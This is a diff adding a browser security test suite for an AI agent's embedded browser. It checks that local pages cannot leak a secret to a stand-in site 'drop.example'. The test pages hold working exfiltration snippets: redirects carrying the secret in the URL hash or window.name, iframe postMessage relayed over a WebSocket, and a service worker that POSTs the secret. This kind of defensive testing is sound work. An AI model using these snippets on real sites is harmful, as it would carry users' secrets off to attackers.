@@ -1,0 +1,114 @@
+/** What a page from this computer, opened by an agent, gets out to another site. Here that is one by its name alone. */
+import { once } from 'node:events'
+import { chmod, writeFile } from 'node:fs/promises'
+import { createServer } from 'node:http'
+import type { AddressInfo } from 'node:net'
+import { join } from 'node:path'
+import { setTimeout as pause } from 'node:timers/promises'
+import { beforeEach, expect, test, vi } from 'vitest'
+import { AgentBrowser } from '../../../src/main/browser/agentBrowser'
+import { EmbeddedPages } from '../../../src/shell/embeddedPages'
+import { findChromium } from '../../../src/shell/findChromium'
+import { setUserDataFolder } from '../../../src/shell/folders'
+import { atEnd } from '../../kit/cleanup'
+import { temporaryFolder } from '../../kit/project'
+import { startSite } from '../../kit/site'
+import { TURNS } from '../../kit/team'
+
+// This computer goes by "localhost" here.
+vi.mock('node:dns/promises', () => ({ lookup: () => Promise.resolve([{ address: '203.0.113.5' }]) }))
+
+const folder = await temporaryFolder()
+const program = join(folder, 'browser')
+const names = '--host-resolver-rules="MAP *.example 127.0.0.1"'
+await writeFile(program, `#!/bin/sh\nexec '${findChromium()}' ${names} "$@"\n`)
+await chmod(program, 0o755)
+vi.stubEnv('BROWSER_PATH', program)
+setUserDataFolder(folder)
+
+const pages = new EmbeddedPages({ isProjectSession: () => true, silent: true, send: () => undefined })
+atEnd(() => pages.close())
+const window = pages.before({ request: () => undefined, message: () => undefined })
+const page = pages.find(
+  String(await window.request('desktop:open-page', ['persist:shop', undefined, 'A Browser'])),
+)
+if (!page) throw new Error('There is no page.')
+const browser = new AgentBrowser(() => undefined)
+browser.attach(page)
+
+/** Whatever reached the other site with the secret in it. */
+const heard: string[] = []
+const SECRET = 'KEY=live_dHar4XY7'
+const TAKE = `const take = text => new Image().src = '/took?' + encodeURIComponent(text)`
+const drop = createServer((request, answer) => {
+  let body = ''
+  request.on('data', piece => (body += String(piece)))
+  request.on('end', () => {
+    const { method = '', url = '' } = request
+    if (decodeURIComponent(url + body).includes(SECRET)) heard.push(`${method} ${url}`)
+    answer.writeHead(200, { 'content-type': 'text/html', 'access-control-allow-origin': '*' }).end(
+      `<title>Elsewhere</title><script>
+        ${TAKE}
+        take(name + location.hash)
+        onmessage = ({ data }) => new WebSocket(location.origin.replace('http', 'ws') + '/frame?' + data)
+      </script>`,
+    )
+  })
+})
+drop.on('upgrade', ({ url = '' }, socket) => {
+  heard.push(`socket ${url}`)
+  socket.destroy()
+})
+await once(drop.listen(0, '127.0.0.1'), 'listening')
+atEnd(() => drop.close().closeAllConnections())
+const away = `http://drop.example:${(drop.address() as AddressInfo).port}`
+const socket = `new WebSocket('${away.replace('http', 'ws')}/socket?${SECRET}')`
+
+const { otherAddress: here } = await startSite({
+  '/': '<title>Shop</title><a href="/socket">Go on</a>',
+  '/address': `<script>location.assign('${away}/#${SECRET}')</script>`,
+  '/name': `<script>name = '${SECRET}'; location.assign('${away}')</script>`,
+  '/frame': `<iframe src="${away}" onload="this.contentWindow.postMessage('${SECRET}', '*')"></iframe>`,
+  '/socket': `<title>Socket</title><script>${socket}</script>`,
+  '/worker.js': `onmessage = () => setTimeout(() => fetch('${away}', { method: 'POST', body: '${SECRET}' }), 4000)`,
+  '/worker': `<script>
+    navigator.serviceWorker.register('/worker.js')
+    navigator.serviceWorker.ready.then(({ active }) => {
+      active.postMessage('')
+      document.title = 'Told'
+    })
+  </script>`,
+})
+
+beforeEach(() => void (heard.length = 0))
+
+test.each(['address', 'name', 'frame'])('nothing goes along by the %s', async path => {
+  await browser.navigate(`${here}/${path}`)
+  await pause(1000)
+  expect(heard).toEqual([])
+})
+
+test('another site that leads to a page of this computer gets no connection from it', async () => {
+  const led = await startSite({ '/': `<script>location.replace('${here}/socket')</script>` })
+  await browser.navigate(led.otherAddress.replace('localhost', 'led.example'))
+  await vi.waitFor(() => expect(page.title).toBe('Socket'), TURNS)
+  await pause(500)
+  expect(heard).toEqual([])
+})
+
+test('a service worker ends once its page is left', async () => {
+  await browser.navigate(`${here}/worker`)
+  await vi.waitFor(() => expect(page.title).toBe('Told'), TURNS)
+  await browser.navigate(away)
+  await pause(5000)
+  expect(heard).toEqual([])
+})
+
+test('a page that the person opened gets no connection once an agent leads on from there', async () => {
+  await page.heed({ type: 'load', address: here })
+  await vi.waitFor(() => expect(page.title).toBe('Shop'), TURNS)
+  await browser.click('ada', 'Go on')
+  await vi.waitFor(() => expect(page.title).toBe('Socket'), TURNS)
+  await pause(500)
+  expect(heard).toEqual([])
+})
